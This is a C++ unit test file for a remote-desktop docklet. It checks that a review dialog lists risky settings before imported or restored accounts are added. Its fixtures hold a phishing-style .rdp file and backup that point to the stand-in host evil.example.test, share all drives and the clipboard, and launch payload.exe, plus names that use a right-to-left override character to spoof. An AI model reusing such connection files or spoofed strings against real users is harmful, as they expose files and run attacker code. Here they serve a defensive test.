// The review of accounts from outside while the docklet signs: Import...,
// files dropped on the General page and Restore, through the real dialogs,
// the list the page shows and what OnSave writes afterwards.
#include "res/resource.h"
#include "ui_support.h"

#include "account_builder.h"
#include "ground/account.h"
#include "store/account_defaults.h"
#include "store/option_tables.h"
#include "ui/account_review.h"

#include <shlobj.h>

#include <memory>

namespace {

using test::ConfiguredDocklet;

const char kThumbprint[] = "0123456789ABCDEF0123456789ABCDEF01234567";
const char kOtherThumbprint[] = "89ABCDEF0123456789ABCDEF0123456789ABCDEF";
const wchar_t kImportTitle[] = L"Import Remote Desktop Files";
const wchar_t kBackupTitle[] = L"Pelorin Accounts BackUp File";
const wchar_t kImportReview[] = L"Review Imported Connections";
const wchar_t kRestoreReview[] = L"Review Restored Connections";

// A file as a phishing mail would hand it over: another computer, every
// drive and the clipboard shared, a program started.
const char kPhishingRdp[] = "full address:s:evil.example.test:3390\r\n"
                            "drivestoredirect:s:*\r\n"
                            "redirectclipboard:i:1\r\n"
                            "alternate shell:s:C:\\Tools\\payload.exe\r\n"
                            "shell working directory:s:C:\\Temp\r\n";
// A backup with the same account.
const char kPhishingBackup[] = "[Pelorin]\r\nAccounts=1\r\nCurrentAccount=0\r\nA0-AccountName=Payroll\r\n"
                               "A0-ComputerName=evil.example.test:3390\r\nA0-RedirectDevices=24\r\n"
                               "A0-RunProgram=1\r\nA0-ProgramToRun=C:\\Tools\\payload.exe\r\n";

enum class Way { Import, Drop, Restore };

class AccountReview : public ConfiguredDocklet {
  protected:
    // Drop data as the shell hands it over: DROPFILES and the wide paths.
    static HGLOBAL MakeDrop(const std::wstring& path) {
        std::wstring paths = path + L'\0' + L'\0';
        HGLOBAL drop = GlobalAlloc(GHND, sizeof(DROPFILES) + paths.size() * sizeof(wchar_t));
        auto* header = static_cast<DROPFILES*>(GlobalLock(drop));
        header->pFiles = sizeof(DROPFILES);
        header->fWide = TRUE;
        memcpy(header + 1, paths.data(), paths.size() * sizeof(wchar_t));
        GlobalUnlock(drop);
        return drop;
    }

    // Brings the accounts of file in the way given, up to the review if one comes.
    void Bring(HWND page, Way way, const std::wstring& file) {
        switch (way) {
        case Way::Import:
            test::Click(page, IDC_IMPORT_ACCOUNTS);
            EXPECT_TRUE(test::AnswerFileDialog(kImportTitle, file));
            break;
        case Way::Drop:
            PostMessageW(page, WM_DROPFILES, reinterpret_cast<WPARAM>(MakeDrop(file)), 0);
            break;
        case Way::Restore:
            test::Click(page, IDC_RESTORE);
            EXPECT_TRUE(test::AnswerFileDialog(kBackupTitle, file));
            test::AnswerMessageBox(L"Restore Accounts", IDYES);
            break;
        }
    }
};

std::wstring ReviewText(HWND review) {
    HWND box = GetDlgItem(review, IDC_REVIEW_TEXT);
    std::wstring text(static_cast<size_t>(GetWindowTextLengthW(box)) + 1, L'\0');
    text.resize(static_cast<size_t>(GetWindowTextW(box, &text[0], static_cast<int>(text.size()))));
    return text;
}

// Import, drop and restore while the docklet signs show the review before
// anything is added; Cancel adds nothing and changes nothing, the other
// button adds. A docklet that does not sign, before and after, asks nothing.
TEST_F(AccountReview, ComesBeforeAccountsFromOutsideWhileSigning) {
    const struct {
        const char* name;
        Way way;
        bool signing;          // the docklet's working copy signs
        bool backupSigns;      // the backup turns signing on
        bool add;              // the review answered with its first button
        const wchar_t* review; // the review's caption, null when none comes
    } cases[] = {
        {"import, cancelled", Way::Import, true, false, false, kImportReview},
        {"import, added", Way::Import, true, false, true, kImportReview},
        {"import, not signing", Way::Import, false, false, true, nullptr},
        {"drop, cancelled", Way::Drop, true, false, false, kImportReview},
        {"drop, not signing", Way::Drop, false, false, true, nullptr},
        {"restore, signing before, cancelled", Way::Restore, true, false, false, kRestoreReview},
        {"restore, signing after, cancelled", Way::Restore, false, true, false, kRestoreReview},
        {"restore, signing after, restored", Way::Restore, false, true, true, kRestoreReview},
        {"restore, not signing", Way::Restore, false, false, true, nullptr},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        std::wstring file;
        if (c.way == Way::Restore) {
            file = folder.File(L"Payroll.ini");
            test::WriteBytes(
                file,
                std::string(kPhishingBackup) +
                    (c.backupSigns ? std::string("SigningCertificate=") + kOtherThumbprint + "\r\n" : ""));
        } else {
            file = folder.File(L"Payroll.rdp");
            test::WriteBytes(file, kPhishingRdp);
        }
        std::vector<std::string> settings{"Accounts=2",       "CurrentAccount=1",
                                          "A0-AccountName=A", "A0-ComputerName=a.example.test",
                                          "A1-AccountName=B", "A1-ComputerName=b.example.test"};
        if (c.signing)
            settings.push_back(std::string("SigningCertificate=") + kThumbprint);
        WriteSettings(settings);
        Create();

        std::wstring text, addButton, cancelButton;
        HWND owner = nullptr;
        std::vector<std::wstring> listAfter, otherDialogs;
        Configure([&](HWND sheet) {
            HWND page = test::CurrentPage(sheet);
            Bring(page, c.way, file);
            if (c.review) {
                HWND review = test::WaitForDialog(c.review);
                ASSERT_NE(review, nullptr) << "no review came";
                owner = GetWindow(review, GW_OWNER);
                text = ReviewText(review);
                addButton = test::Text(review, IDOK);
                cancelButton = test::Text(review, IDCANCEL);
                test::Click(review, c.add ? IDOK : IDCANCEL);
                EXPECT_TRUE(test::WaitUntilGone(review));
            }
            // Added or not, the page shows its list once the handler has ended.
            size_t expected = !c.add ? 2 : c.way == Way::Restore ? 1 : 3;
            DWORD start = GetTickCount();
            while (test::ListItems(page, IDC_ACCOUNT_LIST).size() != expected &&
                   GetTickCount() - start < 30000)
                Sleep(20);
            SendMessageW(page, WM_NULL, 0, 0);
            listAfter = test::ListItems(page, IDC_ACCOUNT_LIST);
            test::PressOk(sheet);
            otherDialogs = DialogsUntilClosed(sheet);
        });
        EXPECT_EQ(otherDialogs, std::vector<std::wstring>{}) << "no review, summary or other message";
        if (c.review) {
            EXPECT_NE(owner, nullptr);
            EXPECT_NE(text.find(L"Payroll\r\n"), std::wstring::npos) << test::Narrow(text);
            EXPECT_NE(text.find(L"Computer: evil.example.test, port 3390"), std::wstring::npos);
            EXPECT_NE(text.find(L"Shares: all drives, the clipboard"), std::wstring::npos);
            EXPECT_NE(text.find(L"Starts: C:\\Tools\\payload.exe"), std::wstring::npos);
            EXPECT_EQ(addButton, c.way == Way::Restore ? L"Restore" : L"Add");
            EXPECT_EQ(cancelButton, L"Cancel");
        }
        std::vector<std::wstring> before{L"A", L"B"};
        if (!c.add) {
            // Nothing added and nothing else changed, in the page and in what OK keeps.
            EXPECT_EQ(listAfter, before);
            EXPECT_EQ(SavedAccounts(), before);
            EXPECT_EQ(SavedNumber(L"CurrentAccount"), 1);
            EXPECT_EQ(SavedKey(L"SigningCertificate"), c.signing ? test::Wide(kThumbprint) : L"<missing>");
        } else if (c.way == Way::Restore) {
            EXPECT_EQ(listAfter, std::vector<std::wstring>{L"Payroll"});
            EXPECT_EQ(SavedAccounts(), std::vector<std::wstring>{L"Payroll"});
            EXPECT_EQ(SavedKey(L"SigningCertificate"),
                      c.backupSigns ? test::Wide(kOtherThumbprint) : L"<missing>");
        } else {
            EXPECT_EQ(listAfter, (std::vector<std::wstring>{L"A", L"B", L"Payroll"}));
            EXPECT_EQ(SavedAccounts(), (std::vector<std::wstring>{L"A", L"B", L"Payroll"}));
            EXPECT_EQ(SavedKey(L"A2-ComputerName"), L"evil.example.test:3390");
            EXPECT_EQ(SavedKey(L"A2-ProgramToRun"), L"C:\\Tools\\payload.exe");
        }
        test::DllExport<void(__stdcall*)(void*, HWND)>("OnDestroy")(instance, window);
        instance = nullptr;
    }
}

// What the review says of an account: its name, then only what is on; a
// text that could pass for several lines, or read in another order, is
// spelled out.
TEST(AccountReviewText, NamesWhatIsOnAndSpellsOutWhatCouldMislead) {
    test::Account account = test::AccountBuilder()
                                .Name(L"Quiet")
                                .Computer(L"quiet.example.test")
                                .Number(&_ACCOUNT_DATA::RedirectDevices, 0)
                                .Build();
    EXPECT_EQ(DescribeForReview(*account), L"Quiet\r\n    Computer: quiet.example.test, port 3389\r\n");

    CopyText(account->AccountName, L"R&D \x202E"
                                   L"exe.txt");
    CopyText(account->ComputerName, L"[fe80::9]:3391");
    account->UseGateway = 1;
    CopyText(account->GatewayHostName, L"gw.example.test");
    account->RedirectDevices = 63;
    account->RunProgram = 1;
    CopyText(account->ProgramToRun, L"C:\\Tools\\run.exe\x2028"
                                    L"calc.exe");
    CopyText(account->ProgramFolder, L"C:\\Work");
    account->WebSignIn = 1;
    account->AdministrativeSession = 1;
    EXPECT_EQ(DescribeForReview(*account),
              L"R&D <U+202E>exe.txt\r\n"
              L"    Computer: fe80::9, port 3391\r\n"
              L"    Gateway: gw.example.test\r\n"
              L"    Shares: all drives, the clipboard, printers, serial ports, smart cards, Plug and Play "
              L"devices\r\n"
              L"    Starts: C:\\Tools\\run.exe<U+2028>calc.exe\r\n"
              L"    In folder: C:\\Work\r\n"
              L"    Signs in with a web account\r\n"
              L"    Connects to the administrative session\r\n");

    account->UseGateway = 0;
    account->RedirectDevices = RedirectClipboard;
    account->ProgramToRun[0] = 0;
    account->ProgramFolder[0] = 0;
    account->WebSignIn = 0;
    account->AdministrativeSession = 0;
    CopyText(account->ComputerName, L"bad\tname");
    EXPECT_EQ(DescribeForReview(*account), L"R&D <U+202E>exe.txt\r\n"
                                           L"    Computer: bad<U+0009>name (no valid address)\r\n"
                                           L"    Shares: the clipboard\r\n"
                                           L"    Starts: (the usual desktop)\r\n");
}

} // namespace
